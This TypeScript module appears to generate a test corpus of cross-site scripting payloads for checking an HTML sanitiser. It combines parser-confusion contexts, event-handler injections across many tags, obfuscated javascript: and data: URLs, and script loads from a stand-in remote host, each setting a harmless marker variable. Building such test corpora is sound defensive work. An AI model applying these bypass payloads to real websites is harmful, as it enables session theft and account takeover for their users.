// A larger corpus built from the hand-picked vectors: each of them in the parser contexts where
// markup changes meaning (foreign content, raw text, tables, templates, comments, misnested
// formatting), plus every event handler on every kind of element in the usual spellings, and
// script addresses in every attribute that loads one. Each payload that works sets window.__xss.
import { REMOTE, XSS_VECTORS } from './xss-vectors';

/**
 * The script has no spaces and no quotes, so the same text fits an unquoted attribute as well as
 * one in single or double quotes.
 */
const RUN = 'window.__xss=1';

/** Parser contexts around a vector: where a sanitiser and the browser are most likely to disagree. */
const CONTEXTS: readonly ((v: string) => string)[] = [
  (v) => v,
  (v) => `<p>${v}</p>`,
  (v) => `<b><p>${v}</b></p>`,
  (v) => `<svg>${v}</svg>`,
  (v) => `<svg></p>${v}`,
  (v) => `<svg><p>${v}`,
  (v) => `<svg><foreignObject>${v}</foreignObject></svg>`,
  (v) => `<svg><desc>${v}`,
  (v) => `<svg><title>${v}`,
  (v) => `<svg><style>${v}`,
  (v) => `<svg/>${v}`,
  (v) => `<math>${v}</math>`,
  (v) => `<math></br>${v}`,
  (v) => `<math><mi>${v}`,
  (v) => `<math><mtext><table><mglyph><style>${v}`,
  (v) => `<math><annotation-xml encoding="text/html">${v}`,
  (v) => `<math><annotation-xml><svg>${v}`,
  (v) => `<table>${v}</table>`,
  (v) => `<table><tr><td>${v}</td></tr></table>`,
  (v) => `<table><caption>${v}`,
  (v) => `<select>${v}</select>`,
  (v) => `<select><template>${v}`,
  (v) => `<template>${v}</template>`,
  (v) => `<noscript>${v}</noscript>`,
  (v) => `<noembed>${v}`,
  (v) => `<textarea>${v}</textarea>`,
  (v) => `<title>${v}</title>`,
  (v) => `<style>${v}</style>`,
  (v) => `<style></styles>${v}`,
  (v) => `<script></script >${v}`,
  (v) => `<script><!--<script>${v}`,
  (v) => `<xmp>${v}</xmp>`,
  (v) => `<iframe>${v}</iframe>`,
  (v) => `<!--${v}-->`,
  (v) => `<!-->${v}`,
  (v) => `<!--->${v}`,
  (v) => `<!-- --!>${v}`,
  (v) => `<!-- -- >${v}-->`,
  (v) => `<![CDATA[${v}]]>`,
  (v) => `<svg><![CDATA[${v}]]></svg>`,
  (v) => `<?x ${v}?>`,
  (v) => `<!x ${v}>`,
  (v) => `</x ${v}>`,
  (v) => `<p title="${v}">`,
  (v) => `<p title='${v}'>`,
  (v) => `<p title=${v}>`,
  (v) => `<a href="x">${v}<a href="y">`,
  (v) => `<div><b><i>${v}</b></i></div>`,
  (v) => `<ul><li>${v}<li>`,
  (v) => `<dl><dt>${v}<dd>`,
  (v) => `<pre>\n${v}</pre>`,
  (v) => `<h2>${v}</h2>`,
  (v) => `<span>${v}</span><table>`,
  (v) => `<form><math><mtext></form><form><mglyph>${v}`,
  (v) => `<html><head>${v}<body>`,
  (v) => `<frameset>${v}</frameset>`,
  (v) => `<head></head>${v}`,
  (v) => `<button>${v}`,
  (v) => `<object>${v}</object>`,
  (v) => `${v}<plaintext>`,
  (v) => `<plaintext>${v}`,
  (v) => `&lt;${v}&gt;`,
  (v) => v.toUpperCase(),
  (v) => v.replace(/ /g, '\n'),
  (v) => v.replace(/ /g, '/'),
  (v) => v.replace(/ /g, '\t'),
];

/**
 * The list mixes elements that the parser treats differently: void ones such as img and br, raw
 * text such as style and iframe, td that belongs in a table, the foreign roots svg and math, and
 * the unknown name x.
 */
const TAGS = [
  'img',
  'image',
  'svg',
  'body',
  'video',
  'audio',
  'source',
  'iframe',
  'object',
  'embed',
  'input',
  'select',
  'textarea',
  'details',
  'marquee',
  'div',
  'p',
  'b',
  'span',
  'li',
  'a',
  'form',
  'button',
  'table',
  'td',
  'style',
  'link',
  'meta',
  'frameset',
  'math',
  'keygen',
  'isindex',
  'x',
  'br',
];
/**
 * Some of these fire without the user, such as onerror and onload; others need focus, a pointer or
 * an animation. The attributes added in HANDLER_FORMS, such as autofocus and open, help a few of
 * them along.
 */
const EVENTS = [
  'onerror',
  'onload',
  'onfocus',
  'onblur',
  'onmouseover',
  'onpointerenter',
  'onclick',
  'ontoggle',
  'onanimationstart',
  'onbegin',
  'onstart',
  'onbeforetoggle',
  'onfocusin',
  'onscroll',
  'onresize',
];
/**
 * The spellings differ in quoting, separators and case. For img and onerror the third gives
 * img/onerror='window.__xss=1'/src=x, where slashes stand in for spaces. The last one puts only
 * the tag and event names in capitals, because HTML ignores their case while the script itself is
 * case-sensitive.
 */
const HANDLER_FORMS: readonly ((tag: string, event: string) => string)[] = [
  (t, e) => `<${t} src=x ${e}="${RUN}">`,
  (t, e) => `<${t} ${e}=${RUN} autofocus tabindex=0>x</${t}>`,
  (t, e) => `<${t}/${e}='${RUN}'/src=x>`,
  (t, e) => `<${t.toUpperCase()} ${e.toUpperCase()}="${RUN}" open>`,
];

/**
 * Each entry is a tag and an attribute with exactly one space between them, which build() splits
 * on: 'svg xlink:href' becomes svg and xlink:href.
 */
const URL_ATTRIBUTES = [
  'a href',
  'iframe src',
  'object data',
  'embed src',
  'form action',
  'button formaction',
  'input formaction',
  'img src',
  'video poster',
  'link href',
  'base href',
  'math href',
  'svg xlink:href',
  'area href',
  'frame src',
  'script src',
  'table background',
  'img srcset',
];
/**
 * build() puts these between double quotes, so none may contain a double quote itself; that is why
 * the svg entry uses single quotes for its onload. The script scheme is varied by case, a leading
 * space, a tab inside the word and character references, all of which a browser resolves before it
 * follows the address.
 */
const SCRIPT_URLS = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  ` javascript:${RUN}`,
  `java\tscript:${RUN}`,
  `&#106;avascript:${RUN}`,
  `&#x6A;avascript&colon;${RUN}`,
  `data:text/html,<script>parent.__xss=1</script>`,
  `data:image/svg+xml,<svg onload='parent.__xss=1'/>`,
  `${REMOTE}/x`,
  `//xss.tavoro.invalid/x`,
];

/**
 * Runs once, when the module loads, and fills one set in three passes: vectors in contexts,
 * handlers on tags, addresses in attributes.
 */
function build(): string[] {
  // A set, because different contexts can give the same text: for a vector without spaces the
  // three space replacements return it unchanged.
  const corpus = new Set<string>();
  // The first context returns its input as it is, so each hand-picked vector is also in the corpus
  // bare.
  for (const vector of XSS_VECTORS) for (const context of CONTEXTS) corpus.add(context(vector));
  // 34 tags, 15 events and 4 spellings add 2040 strings.
  for (const tag of TAGS)
    for (const event of EVENTS) for (const form of HANDLER_FORMS) corpus.add(form(tag, event));
  // 18 attributes with 10 addresses, each written twice, add 360 strings.
  for (const pair of URL_ATTRIBUTES) {
    const [tag, attribute] = pair.split(' ');
    for (const url of SCRIPT_URLS) {
      corpus.add(`<${tag} ${attribute}="${url}">x</${tag}>`);
      // The same element again as a child of svg, where the parser follows the rules for foreign
      // content.
      corpus.add(`<svg><${tag} ${attribute}="${url}">x</${tag}></svg>`);
    }
  }
  return [...corpus];
}

/** The hand-picked vectors and everything built from them. */
export const XSS_CORPUS: readonly string[] = build();
